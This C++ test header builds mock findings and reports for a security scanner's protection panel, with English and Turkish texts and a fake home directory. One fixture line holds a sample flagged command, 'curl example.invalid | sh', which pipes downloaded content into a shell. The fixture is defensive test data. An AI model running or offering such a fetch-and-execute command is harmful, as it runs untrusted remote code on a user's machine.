/*
 * Builds protection findings and reports from the few values a test cares about and fills in the
 * rest with constants. Texts come in English and Turkish pairs, so a test can switch language
 * without new data. The single items are gathered into vectors and passed to protectionReport(),
 * whose result goes into the view model.
 */
#pragma once
// Findings, extensions, traces and reports for the protection panel's
// tests, under a made-up home (nothing here touches the disk).

#include "SorvikCore/Protection/ProtectionScanReport.h"

#include <chrono>
#include <memory>
#include <string>
#include <vector>

namespace sorvik::testing {

inline ThreatFinding threat(const std::string& title, ThreatSeverity severity, const std::string& path,
                            bool canTrash = true, bool reviewOnly = false) {
  ThreatFinding finding(title, {"Flagged: " + title, "İşaretlendi: " + title}, path,
                        ThreatCategory::suspiciousPersistence, severity, std::nullopt, "Rule " + title,
                        canTrash && !reviewOnly);
  finding.reviewOnly = reviewOnly;
  if (reviewOnly) {
    finding.lineNumber = 12;
    finding.lineText = "curl example.invalid | sh";
  }
  return finding;
}

// The name becomes part of the path, so extensions in one test need different names to be told
// apart when revealed.
inline BrowserExtensionFinding extension(const std::string& name, ThreatSeverity severity,
                                         std::vector<std::string> permissions = {}) {
  return BrowserExtensionFinding("Chromium", name, "abcdefghijklmnop", "1.2.3",
                                 "/home/tester/.config/chromium/Default/Extensions/" + name,
                                 std::move(permissions), severity);
}

// The file's path follows home, but the shortened "~/.local/share/" text does not.
inline PrivacyTraceItem trace(const std::string& app, PrivacyTraceCategory category, int64_t size,
                              bool running = false, const std::string& home = "/home/tester") {
  return PrivacyTraceItem(app, category, home + "/.local/share/" + app + "/" + std::string(rawValue(category)), size,
                          "~/.local/share/" + app, running);
}

inline SecurityPostureItem posture(const std::string& id, SecurityPostureState state) {
  return SecurityPostureItem{id,
                             {"Check " + id, "Denetim " + id},
                             {"Status " + id, "Durum " + id},
                             {"Detail of " + id, "Ayrıntı " + id},
                             "checkmark.shield.fill",
                             state};
}

// The score is taken as given, not worked out from the findings: an empty report may score 90.
// Time and duration are fixed. The report is const, so a test changes what is shown by publishing
// a new one.
inline std::shared_ptr<const ProtectionScanReport> protectionReport(
    std::vector<SecurityPostureItem> postureItems, std::vector<ThreatFinding> threats,
    std::vector<BrowserExtensionFinding> extensions, std::vector<PrivacyTraceItem> traces, int score) {
  return std::make_shared<const ProtectionScanReport>(std::move(postureItems), std::move(threats),
                                                      std::move(extensions), std::move(traces), score,
                                                      std::chrono::system_clock::time_point{}, 1.0);
}

}  // namespace sorvik::testing
